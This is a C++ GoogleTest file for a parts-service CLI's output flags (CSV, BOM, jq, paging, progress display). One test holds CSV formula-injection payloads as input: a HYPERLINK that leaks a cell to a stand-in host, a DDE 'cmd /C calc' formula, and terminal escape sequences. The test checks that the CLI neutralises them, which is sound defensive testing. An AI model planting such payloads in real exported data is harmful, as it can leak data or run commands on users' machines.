// The flags that shape a run's whole output (-o csv, --bom, --jq) and the progress display of
// --all, through whole runs against a test server.
#include <gtest/gtest.h>

#include <string>
#include <vector>

#include "support/TestServer.h"
#include "support/cli.h"
#include "support/signed_in.h"
#include "text/json.h"

namespace qor::cmd::root {
namespace {

using qor::testing::JoinArgs;
using qor::testing::RunCLI;
using qor::testing::SignedInHome;

constexpr const char* kSearch = "/partV2/category/listData";
constexpr const char* kUsers = "/partV2/repertory/users";

// A part service holding `total` parts, answering each page's slice of the search, a list of
// users as it comes, and a failing stock search.
struct PartService {
  test::TestServer server;
  SignedInHome home{server.BaseURL()};
  explicit PartService(int total = 2) {
    // The handler runs long after the constructor has returned, so it captures total by value.
    server.On("POST", kSearch, [total](const httplib::Request& req, httplib::Response& res) {
      auto body = text::ParseJSON(req.body).value().as_object();
      // Pages count from 1. With 123 parts and a size of 50, page 3 covers i from 100 up to but
      // not including 123, which is 23 parts; a page past the end gives an empty list.
      std::int64_t page = body.at("pageNum").as_int64();
      std::int64_t size = body.at("pageSize").as_int64();
      boost::json::array items;
      for (std::int64_t i = (page - 1) * size; i < std::min<std::int64_t>(page * size, total);
           ++i) {
        // Ids count up from 2^53 + 1 to show any loss of integer precision, and the first name
        // holds a comma and quotes so that CSV has to quote it.
        items.push_back(boost::json::object{{"id", 9007199254740993 + i},
                                            {"serialNumber", "SP" + std::to_string(i)},
                                            {"name", i == 0 ? "轴承, \"大\"" : "滤芯"}});
      }
      boost::json::object answer{{"list", std::move(items)}, {"total", total}};
      res.set_content(text::EncodeCompact(answer).value(), "application/json");
    });
    // The two users share only userId, so a CSV of them needs empty cells, and the comma in the
    // team needs quoting.
    server.Reply("GET", kUsers, 200,
                 R"([{"userId":"u1","displayName":"王芳"},{"userId":"u2","team":"T,1"}])");
    server.Reply("POST", "/partV2/repertory/list", 500, R"({"message":"down"})");
    // A lone object with no rows in it, for the case where -o csv has nothing to lay out as lines.
    server.Reply("GET", "/partV2/category/stock/77", 200, R"({"total":9})");
  }
  // Runs the CLI with the home's environment plus the variables in env, which are set after the
  // home's own. setup receives the command factory, through which a test can change the run's
  // streams.
  qor::testing::RunResult run(const std::vector<std::string>& args, sys::Environment env = {},
                              const std::function<void(cmdutil::Factory&)>& setup = {}) {
    // A copy, so what one run sets does not carry over to the next run of the same service.
    auto e = home.Env();
    for (const auto& [k, v] : env.vars())
      e.Set(k, v);
    return RunCLI(args, e, "", "qor-cli", setup);
  }
};

TEST(OutputFlags, CSVAndJQAcrossAnswers) {
  PartService svc;
  struct Case {
    std::vector<std::string> args;
    std::string wantOut;
  };
  std::vector<Case> cases = {
      // A raw list of objects (keys as the client orders them): the union of keys.
      {{"part", "personal", "users", "-o", "csv"},
       "displayName,userId,team\r\n王芳,u1,\r\n,u2,\"T,1\"\r\n"},
      {{"part", "personal", "users", "--bom", "-o", "csv"},
       "\xEF\xBB\xBF"
       "displayName,userId,team\r\n王芳,u1,\r\n,u2,\"T,1\"\r\n"},
      // --bom takes no value: the words after it still name the generated commands.
      {{"--bom", "service", "part", "part-personal-query", "users", "-o", "csv"},
       "\xEF\xBB\xBF"
       "displayName,userId,team\r\n王芳,u1,\r\n,u2,\"T,1\"\r\n"},
      {{"service", "part", "--bom", "part-personal-query", "users", "-o", "csv"},
       "\xEF\xBB\xBF"
       "displayName,userId,team\r\n王芳,u1,\r\n,u2,\"T,1\"\r\n"},
      // --jq on the raw answer, a plain path keeping the integer exact, and a formatted view.
      {{"part", "personal", "users", "--jq", ".[].userId"}, "u1\nu2\n"},
      {{"part", "personal", "users", "--jq", ".[1]"}, "{\"team\":\"T,1\",\"userId\":\"u2\"}\n"},
      {{"part", "search", "--jq", ".list[0].id"}, "9007199254740993\n"},
      {{"part", "search", "-o", "raw", "--jq", ".list | length"}, "2\n"},
      {{"part", "search", "--format-data", "--fields", "name", "--jq", ".rows[1].name"}, "滤芯\n"},
  };
  for (const auto& c : cases) {
    SCOPED_TRACE(JoinArgs(c.args));
    auto r = svc.run(c.args);
    ASSERT_EQ(r.status, 0) << r.err;
    EXPECT_EQ(r.out, c.wantOut);
    EXPECT_EQ(r.err, "");
  }
}

// Checks the formatted view by its traits rather than in full, so the choice of default columns
// can change without breaking the test.
TEST(OutputFlags, FormattedSearchInCSV) {
  PartService svc;
  auto r = svc.run({"part", "search", "-o", "csv"});
  ASSERT_EQ(r.status, 0) << r.err;
  auto header = r.out.substr(0, r.out.find("\r\n"));
  EXPECT_NE(header.find(','), std::string::npos) << r.out;
  // A cell with a comma or a quote is wrapped in quotes and its inner quotes are doubled, so 轴承,
  // "大" is written as "轴承, ""大""".
  EXPECT_NE(r.out.find("\"轴承, \"\"大\"\"\""), std::string::npos) << r.out;
  EXPECT_EQ(r.out.substr(r.out.size() - 2), "\r\n");
}

// Text a spreadsheet would run as a formula gets a ' before it, in cells and header labels,
// unless --csv-raw asks for it untouched; numbers never change. Control characters are data in
// a file or pipe and escapes at a terminal.
TEST(OutputFlags, CSVGuardsFormulasAndTerminals) {
  test::TestServer server;
  SignedInHome home{server.BaseURL()};
  server.Reply("GET", kUsers, 200,
               R"J([{"=k":"=HYPERLINK(\"http://x/?\"&A1,\"click\")",)J"
               R"J("a":"@SUM(1+1)*cmd|' /C calc'!A0","b":"+1+cmd","c":"-2-3","d":"\tx","e":"\rx",)J"
               R"J("n":-5,"s":"-5.50","t":"1,a\u001b]0;pwned\u0007\u001b[2J","u":"x\ny"}])J");
  const std::string header = "'=k,a,b,c,d,e,n,s,t,u\r\n";
  const std::string guarded =
      "\"'=HYPERLINK(\"\"http://x/?\"\"&A1,\"\"click\"\")\",'@SUM(1+1)*cmd|' /C calc'!A0,'+1+cmd,"
      "'-2-3,'\tx,\"'\rx\",-5,-5.50,";
  struct Case {
    std::string name;
    std::vector<std::string> flags;
    bool terminal;
    std::string want;
  };
  std::vector<Case> cases = {
      {"to a file", {}, false, header + guarded + "\"1,a\x1b]0;pwned\x07\x1b[2J\",\"x\ny\"\r\n"},
      {"raw to a file",
       {"--csv-raw"},
       false,
       "=k,a,b,c,d,e,n,s,t,u\r\n"
       "\"=HYPERLINK(\"\"http://x/?\"\"&A1,\"\"click\"\")\",@SUM(1+1)*cmd|' /C calc'!A0,+1+cmd,"
       "-2-3,\tx,\"\rx\",-5,-5.50,\"1,a\x1b]0;pwned\x07\x1b[2J\",\"x\ny\"\r\n"},
      {"to a terminal",
       {},
       true,
       header + "\"'=HYPERLINK(\"\"http://x/?\"\"&A1,\"\"click\"\")\",'@SUM(1+1)*cmd|' /C calc'!A0,"
                "'+1+cmd,'-2-3,'\\tx,'\\rx,-5,-5.50,\"1,a\\x1b]0;pwned\\a\\x1b[2J\",\"x\ny\"\r\n"},
      {"raw to a terminal: still no control reaches it",
       {"--csv-raw"},
       true,
       "=k,a,b,c,d,e,n,s,t,u\r\n"
       "\"=HYPERLINK(\"\"http://x/?\"\"&A1,\"\"click\"\")\",@SUM(1+1)*cmd|' /C calc'!A0,+1+cmd,"
       "-2-3,\\tx,\\rx,-5,-5.50,\"1,a\\x1b]0;pwned\\a\\x1b[2J\",\"x\ny\"\r\n"},
  };
  for (const auto& c : cases) {
    SCOPED_TRACE(c.name);
    std::vector<std::string> args{"part", "personal", "users", "-o", "csv"};
    args.insert(args.end(), c.flags.begin(), c.flags.end());
    auto r = RunCLI(args, home.Env(), "", "qor-cli",
                    [&](cmdutil::Factory& f) { f.io.outIsTerminal = c.terminal; });
    ASSERT_EQ(r.status, 0) << r.err;
    EXPECT_EQ(r.out, c.want);
  }
}

TEST(OutputFlags, ErrorsAreOneLine) {
  PartService svc;
  struct Case {
    std::vector<std::string> args;
    std::string wantErr;
  };
  std::vector<Case> cases = {
      {{"part", "stock", "search", "-o", "csv"}, "500"},
      {{"part", "stock", "search", "--jq", "."}, "500"},
      {{"part", "search", "-o", "yaml", "--jq", ".a"},
       "Error: --jq filters JSON output and cannot be used with -o yaml\n"},
      {{"part", "search", "-o", "table", "--jq", ".a"},
       "Error: --jq filters JSON output and cannot be used with -o table\n"},
      {{"part", "search", "-o", "csv", "--jq", ".a"},
       "Error: --jq filters JSON output and cannot be used with -o csv\n"},
      {{"part", "search", "--jq", " "}, "Error: --jq needs an expression\n"},
      {{"part", "search", "--bom"}, "Error: --bom only applies to -o csv\n"},
      {{"part", "search", "--bom", "-o", "table"}, "Error: --bom only applies to -o csv\n"},
      {{"part", "search", "--csv-raw"}, "Error: --csv-raw only applies to -o csv\n"},
      {{"part", "search", "--csv-raw", "-o", "json"}, "Error: --csv-raw only applies to -o csv\n"},
      {{"part", "search", "--jq", ".list | map(.id"}, "Error: --jq: syntax error"},
      {{"part", "search", "--jq", ".list.x"}, "Error: --jq: Cannot index array with "},
      {{"part", "stock", "distribution", "--id", "77", "-o", "csv"},
       "Error: -o csv needs a list of objects or a formatted view, and this output is an "
       "object\n"},
      {{"part", "stock", "distribution", "--id", "77", "-o", "csv", "--bom"},
       "Error: -o csv needs a list of objects or a formatted view, and this output is an "
       "object\n"},
  };
  for (const auto& c : cases) {
    SCOPED_TRACE(JoinArgs(c.args));
    auto r = svc.run(c.args);
    EXPECT_EQ(r.status, 1);
    EXPECT_EQ(r.out, "");
    EXPECT_EQ(r.err.rfind("Error: ", 0), 0u) << r.err;
    EXPECT_EQ(r.err.find('\n'), r.err.size() - 1) << r.err;
    EXPECT_NE(r.err.find(c.wantErr), std::string::npos) << r.err;
  }
}

TEST(OutputFlags, AllPagesInCSV) {
  PartService svc(123);
  // Progress is switched off here so that the check for empty standard error at the end can hold.
  auto r =
      svc.run({"part", "search", "--all", "--fields", "id,name", "-o", "csv"},
              sys::Environment(std::map<std::string, std::string>{{"QOR_CLI_PROGRESS", "off"}}));
  ASSERT_EQ(r.status, 0) << r.err;
  // Three requests for 123 parts fit pages of 50, 50 and 23.
  EXPECT_EQ(svc.server.Requests("POST", kSearch).size(), 3u);
  std::vector<std::string> lines;
  // Splitting at each CRLF is enough because no part name contains a line break; a last line
  // without its CRLF fails the assertion.
  for (std::size_t at = 0; at < r.out.size();) {
    auto end = r.out.find("\r\n", at);
    ASSERT_NE(end, std::string::npos) << "every line ends in CRLF";
    lines.push_back(r.out.substr(at, end - at));
    at = end + 2;
  }
  // One header line and 123 parts.
  ASSERT_EQ(lines.size(), 124u);
  EXPECT_EQ(lines[1].rfind("9007199254740993,", 0), 0u) << lines[1];
  EXPECT_EQ(lines[123].rfind("9007199254741115,", 0), 0u) << lines[123];
  EXPECT_EQ(r.err, "");
}

TEST(OutputFlags, ProgressDisplayByTerminalAndEnvironment) {
  PartService svc(60);
  struct Case {
    std::string name;
    bool terminal;
    std::map<std::string, std::string> env;
    bool wantLive, wantLines;
  };
  std::vector<Case> cases = {
      {"terminal: live line", true, {{"TERM", "xterm"}}, true, false},
      {"no terminal: protocol lines", false, {}, false, true},
      {"lines forced on a terminal", true, {{"QOR_CLI_PROGRESS", "lines"}}, false, true},
      {"off on a terminal", true, {{"QOR_CLI_PROGRESS", "off"}}, false, false},
      {"off without terminal", false, {{"QOR_CLI_PROGRESS", "off"}}, false, false},
      {"NO_COLOR on a terminal only turns colour off: live line",
       true,
       {{"NO_COLOR", "1"}, {"TERM", "xterm"}},
       true,
       false},
      {"NO_COLOR without terminal: protocol lines", false, {{"NO_COLOR", "1"}}, false, true},
      {"NO_COLOR and lines forced",
       true,
       {{"NO_COLOR", "1"}, {"QOR_CLI_PROGRESS", "lines"}},
       false,
       true},
      {"dumb terminal", true, {{"TERM", "dumb"}}, false, true},
      {"dumb terminal with NO_COLOR", true, {{"TERM", "dumb"}, {"NO_COLOR", "1"}}, false, true},
  };
  for (const auto& c : cases) {
    SCOPED_TRACE(c.name);
    auto r = svc.run({"part", "search", "--all", "-o", "raw"}, sys::Environment(c.env),
                     [&](cmdutil::Factory& f) { f.io.errIsTerminal = c.terminal; });
    ASSERT_EQ(r.status, 0) << r.err;
    bool lines = r.err.find("@progress:") != std::string::npos;
    bool live = r.err.find("\r\x1b[K") != std::string::npos;
    EXPECT_EQ(lines, c.wantLines) << r.err;
    EXPECT_EQ(live, c.wantLive) << r.err;
    if (c.wantLines) {
      EXPECT_NE(r.err.find(R"(@progress:{"current":60,"done":true,"label":"获取所有备件",)"
                           R"("message":"获取完成，共 60 条记录","op_id":"fetch-all-spareparts",)"
                           R"("total":0})"
                           "\n"),
                std::string::npos)
          << r.err;
    }
    if (c.wantLive) {
      EXPECT_NE(r.err.find("\r\x1b[K获取所有备件  已获取第 2 页，共 60 条记录  "),
                std::string::npos)
          << r.err;
      auto last = r.err.rfind("\r\x1b[K");
      EXPECT_EQ(r.err.substr(last).find("\r\x1b[K获取所有备件  获取完成，共 60 条记录  "), 0u);
      EXPECT_EQ(r.err.back(), '\n');
    }
    if (!c.wantLines && !c.wantLive) {
      EXPECT_EQ(r.err, "");
    }
  }
}

TEST(OutputFlags, LiveLineEndsBeforeAnError) {
  PartService svc;
  // Has to answer in place of the constructor's handler, whose two parts would never lead to a
  // failing page.
  svc.server.On("POST", kSearch, [](const httplib::Request& req, httplib::Response& res) {
    auto page = text::ParseJSON(req.body).value().as_object().at("pageNum").as_int64();
    if (page == 1) {
      // A full page without a total makes the run go on to page 2, where the failure waits.
      boost::json::array items(50, boost::json::object{{"id", 1}});
      res.set_content(text::EncodeCompact(boost::json::object{{"list", items}}).value(),
                      "application/json");
      return;
    }
    res.status = 500;
    res.set_content("{}", "application/json");
  });
  auto r = svc.run({"part", "search", "--all"}, {},
                   [](cmdutil::Factory& f) { f.io.errIsTerminal = true; });
  EXPECT_EQ(r.status, 1);
  EXPECT_NE(r.err.find("条记录  "), std::string::npos) << r.err;
  // The line break right before the message shows that the live line was ended first; otherwise
  // the error would be glued to the progress text.
  EXPECT_NE(r.err.find("\nError: "), std::string::npos) << r.err;
}

}  // namespace
}  // namespace qor::cmd::root
